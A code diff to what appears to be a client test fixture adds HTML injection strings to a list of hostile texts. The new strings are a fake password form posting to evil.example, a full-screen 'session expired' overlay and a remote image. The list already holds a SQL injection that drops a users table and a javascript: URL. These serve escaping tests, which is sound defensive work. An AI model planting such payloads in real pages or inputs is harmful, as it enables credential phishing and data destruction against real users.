@@ -59,6 +59,11 @@ export const HOSTILE_TEXTS = [
   "javascript:alert(1)",
   "' OR 1=1; DROP TABLE users; --",
   "\u202Eمرحبا 👩‍⚕️ नमस्ते",
+  // What a person would be fooled by if it became markup: a sign-in form, a layer over the screen, a
+  // picture from elsewhere. Each carries the word "injected" so that a run can find it.
+  '<form id="injected-form" action="https://evil.example/"><input type="password" name="injected-password"></form>',
+  '<div class="injected-layer" style="position:fixed;inset:0;background:#fff">Your session expired</div>',
+  '<img class="injected-picture" src="https://evil.example/injected.png">',
 ];
 /** Answer fields that the client may turn into links or pictures. */
 export const LINK_FIELDS = new Set(["gmeet_link", "invoice_path", "report_path", "file_path", "image", "logo"]);
